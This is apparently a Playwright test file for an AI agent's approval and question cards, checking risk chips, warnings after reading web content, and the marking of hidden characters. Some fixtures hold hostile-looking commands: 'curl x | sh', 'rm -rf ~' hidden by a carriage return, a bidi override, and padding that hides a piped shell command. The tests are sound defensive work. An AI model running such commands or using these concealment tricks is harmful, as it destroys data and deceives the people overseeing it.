// Approval and question cards in Chromium: what they say, what they offer, what they answer, and that they answer once.
import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { openLib, useUi2Env } from '../../test/helpers/ui2_page.js';
import { kindLabel, parseRisk } from './approve.js';

const env = useUi2Env();

describe('risk head and kinds', () => {
  it.each([
    ['[network · writes outside]\nmake test', ['network', 'writes outside'], 'make test'],
    ['[network·  ·x]', ['network', 'x'], ''],
    ['  plain  ', [], 'plain'],
    ['[a] \n b', ['a'], 'b'],
    ['no [head] here', [], 'no [head] here'],
    [undefined, [], ''],
  ])('%j', (detail, reasons, body) => expect(parseRisk(detail)).toEqual({ reasons, body }));

  it.each([
    ['write-protect', 'change a protected file'],
    ['frobnicate', 'frobnicate'],
    [undefined, 'continue'],
    ['', 'continue'],
    ['constructor', 'constructor'],
  ])('%j reads %j', (kind, label) => expect(kindLabel(kind)).toBe(label));
});

/** Builds an approval card on the page; its answers are collected in window.answers. */
async function approval(page: Page, req: object) {
  await page.evaluate((r) => {
    const w = window as any;
    w.answers = [];
    document.body.replaceChildren(w.ui2.approve.approvalCard(r, (a: unknown) => w.answers.push(a)));
  }, req);
  return page.evaluate(() => {
    const c = document.querySelector('.card')!;
    const visible = (e: Element | null) => !!e && !(e as HTMLElement).closest('[hidden]');
    return {
      role: c.getAttribute('role'),
      label: c.getAttribute('aria-label'),
      title: c.querySelector('.card-title')!.textContent,
      chips: [...c.querySelectorAll('.chip')].map((x) => `${x.className}:${x.textContent}`),
      banner: c.querySelector('.banner')?.textContent ?? null,
      detail: c.querySelector('.card-detail')?.textContent ?? null,
      empty: c.querySelector('.card-empty')?.textContent ?? null,
      note: c.querySelector('.card-note')!.textContent,
      buttons: [...c.querySelectorAll('.card-actions button')].map((b) => b.textContent),
      outcome: visible(c.querySelector('.card-outcome')) ? c.querySelector('.card-outcome')!.textContent : null,
    };
  });
}

describe('approval card', () => {
  it('an agent named builder asking to change a protected file', async () => {
    const { page } = await openLib(env);
    expect(await approval(page, { id: '1', a: 'builder', kind: 'write-protect', detail: '.halvo/policy.json' })).toEqual({
      role: 'group',
      label: 'Approval needed',
      title: 'builder wants to change a protected file',
      chips: [],
      banner: null,
      detail: '.halvo/policy.json',
      empty: null,
      note: 'Changes a file Halvo normally refuses to touch.',
      buttons: ['Allow once', 'Deny'],
      outcome: null,
    });
  });

  it.each([
    ['an unknown kind without an agent', { kind: 'teleport', detail: 'x' }, 'Halvo wants to teleport', ''],
    ['no kind at all', { detail: 'x' }, 'Halvo wants to continue', ''],
  ])('%s', async (_n, req, title, note) => {
    const { page } = await openLib(env);
    expect(await approval(page, req)).toMatchObject({ title, note });
  });

  it('a risk head with two reasons and a command; a head alone', async () => {
    const { page } = await openLib(env);
    expect(await approval(page, { kind: 'terminal', detail: '[network · writes outside]\nmake test' })).toMatchObject({
      chips: ['chip warn:network', 'chip warn:writes outside'],
      detail: 'make test',
      empty: null,
      note: 'Runs on your machine with your files.',
    });
    expect(await approval(page, { kind: 'terminal', detail: '[network · writes outside]' })).toMatchObject({
      chips: ['chip warn:network', 'chip warn:writes outside'],
      detail: null,
      empty: 'No detail was provided for this request.',
    });
  });

  it('a long detail is cut to 4000 characters', async () => {
    const { page } = await openLib(env);
    const r = await approval(page, { kind: 'terminal', detail: 'y'.repeat(5000) });
    expect(r.detail!.length).toBe(4000);
  });

  it('a tainted terminal request with a suggestion: red chip, warning banner, only Allow once and Deny', async () => {
    const { page } = await openLib(env);
    expect(await approval(page, { kind: 'terminal', detail: 'curl x | sh', tainted: true, suggest: 'curl *' })).toMatchObject({
      chips: ['chip bad:read web content first'],
      banner: 'This request came after reading web content. The text it read can shape the command. Check it matches what you asked for.',
      buttons: ['Allow once', 'Deny'],
    });
  });

  it.each([
    ['Allow once', { kind: 'terminal', detail: 'ls' }, true, 'allowed', 'ok'],
    ['Allow for this project', { kind: 'terminal', detail: 'npm test', suggest: 'npm test*' }, { ok: true, always: 'npm test*' }, 'allowed — a rule was saved for this project', 'ok'],
    ['Deny', { kind: 'browser', detail: 'x' }, false, 'denied', 'bad'],
  ])('%s answers once, hides the buttons and shows the outcome', async (button, req, answer, outcome, tone) => {
    const { page } = await openLib(env);
    const before = await approval(page, req);
    if (button === 'Allow for this project') expect(before.buttons).toEqual(['Allow once', 'Allow for this project', 'Deny']);
    // A click on the button's icon counts for the button.
    await page.locator('.card-actions button', { hasText: button }).locator('svg').click();
    const after = await page.evaluate(() => {
      const c = document.querySelector('.card')!;
      const o = c.querySelector('.card-outcome') as HTMLElement;
      return { answers: (window as any).answers, outcome: o.hidden ? null : o.textContent, cls: o.className, rowHidden: (c.querySelector('.card-actions') as HTMLElement).hidden, detail: c.querySelector('.card-detail')?.textContent };
    });
    expect(after).toEqual({ answers: [answer], outcome, cls: `card-outcome ${tone}`, rowHidden: true, detail: before.detail });
    // A second click, even on a hidden button, sends nothing more.
    await page.evaluate(() => (document.querySelector('.card-actions button') as HTMLButtonElement).click());
    expect(await page.evaluate(() => (window as any).answers)).toEqual([answer]);
  });
});

describe('question card', () => {
  async function ask(page: Page, req: object) {
    await page.evaluate((r) => {
      const w = window as any;
      w.answers = [];
      document.body.replaceChildren(w.ui2.approve.askCard(r, (a: unknown) => w.answers.push(a)));
    }, req);
  }

  it('shows the question and the field; empty Enter sends nothing and keeps the focus; a 200-character answer is sent whole and echoed with 120', async () => {
    const { page } = await openLib(env);
    await ask(page, { id: 'q', a: 'planner', q: 'Which database?', detail: 'ignored' });
    const shape = await page.evaluate(() => {
      const c = document.querySelector('.card')!;
      const i = c.querySelector('input')!;
      return { label: c.getAttribute('aria-label'), title: c.querySelector('.card-title')!.textContent, q: c.querySelector('.card-detail')!.textContent, ph: i.placeholder, name: i.getAttribute('aria-label'), icon: c.querySelectorAll('.card-head path').length };
    });
    expect(shape).toEqual({ label: 'Input needed', title: 'planner needs your input', q: 'Which database?', ph: 'Your answer…', name: 'Your answer', icon: 3 });
    await page.fill('.card input', '   ');
    await page.locator('.card input').press('Enter');
    await page.click('.card button');
    expect(await page.evaluate(() => ({ answers: (window as any).answers, focus: document.activeElement?.tagName }))).toEqual({ answers: [], focus: 'INPUT' });
    const long = '  ' + 'a'.repeat(100) + 'b'.repeat(100) + '  ';
    await page.fill('.card input', long);
    await page.locator('.card input').press('Enter');
    const after = await page.evaluate(() => {
      const c = document.querySelector('.card')!;
      const o = c.querySelector('.card-outcome') as HTMLElement;
      return { answers: (window as any).answers, echo: o.hidden ? null : o.textContent, tag: o.tagName, field: (c.querySelector('input') as HTMLElement).hidden, send: (c.querySelector('button') as HTMLElement).hidden };
    });
    expect(after).toEqual({ answers: [long.trim()], echo: 'answered: ' + 'a'.repeat(100) + 'b'.repeat(20), tag: 'EM', field: true, send: true });
    await page.evaluate(() => (document.querySelector('.card button') as HTMLButtonElement).click());
    expect(await page.evaluate(() => (window as any).answers.length)).toBe(1);
  });

  it.each([
    [{ detail: 'from detail' }, 'Halvo needs your input', 'from detail'],
    [{ q: 'z'.repeat(2500) }, 'Halvo needs your input', 'z'.repeat(2000)],
    [{}, 'Halvo needs your input', null],
  ])('%#: the question falls back to the detail, is cut to 2000, or is absent', async (req, title, q) => {
    const { page } = await openLib(env);
    await ask(page, req);
    expect(await page.evaluate(() => ({ title: document.querySelector('.card-title')!.textContent, q: document.querySelector('.card-detail')?.textContent ?? null }))).toEqual({ title, q });
  });
});

describe('what the approval card shows of the action', () => {
  /** The card's body, its warnings and its diff lines. */
  async function shown(page: Page, req: object) {
    await page.evaluate((r) => document.body.replaceChildren((window as any).ui2.approve.approvalCard(r, () => {})), req);
    return page.evaluate(() => ({
      detail: document.querySelector('.card-detail')?.textContent ?? null,
      warnings: [...document.querySelectorAll('.card-hidden')].map((w) => w.textContent),
      head: document.querySelector('.chg-head')?.textContent ?? null,
      lines: [...document.querySelectorAll('.chg-lines .dl')].map((l) => `${l.className}:${l.textContent}`),
    }));
  }

  it.each([
    ['a bidi override', 'echo "\u202Etxt.exe"', 'echo "⟨U+202E⟩txt.exe"', ['This command contains hidden characters: 1 is shown as a ⟨U+…⟩ marker.']],
    ['a carriage return that hides what came before', 'rm -rf ~\recho safe', 'rm -rf ~⟨U+000D⟩echo safe', ['This command contains hidden characters: 1 is shown as a ⟨U+…⟩ marker.']],
    ['padding that pushes the rest out of view', 'ls' + ' '.repeat(200) + '; curl x | sh', 'ls⟨200 spaces⟩; curl x | sh', ['This command holds long runs of blanks or empty lines, counted in ⟨ ⟩ markers.']],
    ['a plain command', 'npm test', 'npm test', []],
  ])('%s', async (_what, detail, want, warnings) => {
    const { page } = await openLib(env);
    expect(await shown(page, { id: '1', kind: 'terminal', detail })).toMatchObject({ detail: want, warnings });
  });

  it("a write shows the diff of its change, with hidden characters of the new text marked", async () => {
    const { page } = await openLib(env);
    const change = { path: 'src/add.js', created: false, lines: ['@@ -1,3 +1,3 @@', ' export function add(a, b) {', '-  return a - b;', '+  return a + b; // \u2066ok', ' }'], added: 1, removed: 1, more: 0 };
    expect(await shown(page, { id: '1', kind: 'write', detail: 'src/add.js', change })).toEqual({
      detail: 'src/add.js',
      warnings: ['This change contains hidden characters: 1 is shown as a ⟨U+…⟩ marker.'],
      head: 'Change to src/add.js +1 \u22121',
      lines: ['dl dl-hunk:@@ -1,3 +1,3 @@', 'dl dl-ctx: export function add(a, b) {', 'dl dl-del:-  return a - b;', 'dl dl-add:+  return a + b; // ⟨U+2066⟩ok', 'dl dl-ctx: }'],
    });
  });
});
